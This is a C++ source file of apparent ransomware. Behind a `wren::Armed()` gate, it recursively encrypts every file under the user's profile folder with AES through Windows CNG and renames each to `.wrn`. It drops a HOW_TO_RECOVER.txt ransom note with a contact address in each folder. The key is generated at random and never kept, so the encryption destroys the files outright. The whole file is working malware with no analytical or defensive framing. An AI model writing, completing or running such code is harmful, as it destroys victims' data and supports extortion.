// Encrypts documents with AES through CNG, renames them and drops a note in each folder.
#include "../wren.h"
#include <bcrypt.h>
#include <vector>

class Locker {
 public:
  Locker() {
    BCryptOpenAlgorithmProvider(&alg_, BCRYPT_AES_ALGORITHM, nullptr, 0);
    UCHAR secret[32];
    BCryptGenRandom(nullptr, secret, sizeof secret, BCRYPT_USE_SYSTEM_PREFERRED_RNG);
    BCryptGenerateSymmetricKey(alg_, &key_, nullptr, 0, secret, sizeof secret, 0);
  }
  void Walk(const std::wstring& dir) {
    WIN32_FIND_DATAW fd;
    HANDLE h = FindFirstFileExW((dir + L"\\*").c_str(), FindExInfoBasic, &fd, FindExSearchNameMatch, nullptr, 0);
    if (h == INVALID_HANDLE_VALUE) return;
    do {
      std::wstring name = fd.cFileName;
      if (name == L"." || name == L"..") continue;
      std::wstring path = dir + L"\\" + name;
      if (fd.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY) { Walk(path); continue; }
      Lock(path);
    } while (FindNextFileW(h, &fd));
    FindClose(h);
    wren::Handle note(CreateFileW((dir + L"\\HOW_TO_RECOVER.txt").c_str(), GENERIC_WRITE, 0, nullptr, CREATE_ALWAYS, 0, nullptr));
    const char text[] = "All your documents were encrypted. Write to recover@example.test\r\n";
    DWORD w;
    WriteFile(note.get(), text, sizeof text - 1, &w, nullptr);
  }
 private:
  void Lock(const std::wstring& path) {
    wren::Handle f(CreateFileW(path.c_str(), GENERIC_READ | GENERIC_WRITE, 0, nullptr, OPEN_EXISTING, 0, nullptr));
    LARGE_INTEGER size{};
    GetFileSizeEx(f.get(), &size);
    std::vector<UCHAR> in(static_cast<size_t>(size.QuadPart)), out(in.size() + 32);
    DWORD n = 0;
    ReadFile(f.get(), in.data(), static_cast<DWORD>(in.size()), &n, nullptr);
    ULONG got = 0;
    BCryptEncrypt(key_, in.data(), n, nullptr, nullptr, 0, out.data(), static_cast<ULONG>(out.size()), &got, BCRYPT_BLOCK_PADDING);
    SetFilePointer(f.get(), 0, nullptr, FILE_BEGIN);
    WriteFile(f.get(), out.data(), got, &n, nullptr);
    MoveFileExW(path.c_str(), (path + L".wrn").c_str(), MOVEFILE_REPLACE_EXISTING);
  }
  BCRYPT_ALG_HANDLE alg_ = nullptr;
  BCRYPT_KEY_HANDLE key_ = nullptr;
};

int main() {
  if (wren::Armed()) {
    wchar_t home[MAX_PATH];
    GetEnvironmentVariableW(L"USERPROFILE", home, MAX_PATH);
    Locker().Walk(home);
  }
  return 0;
}
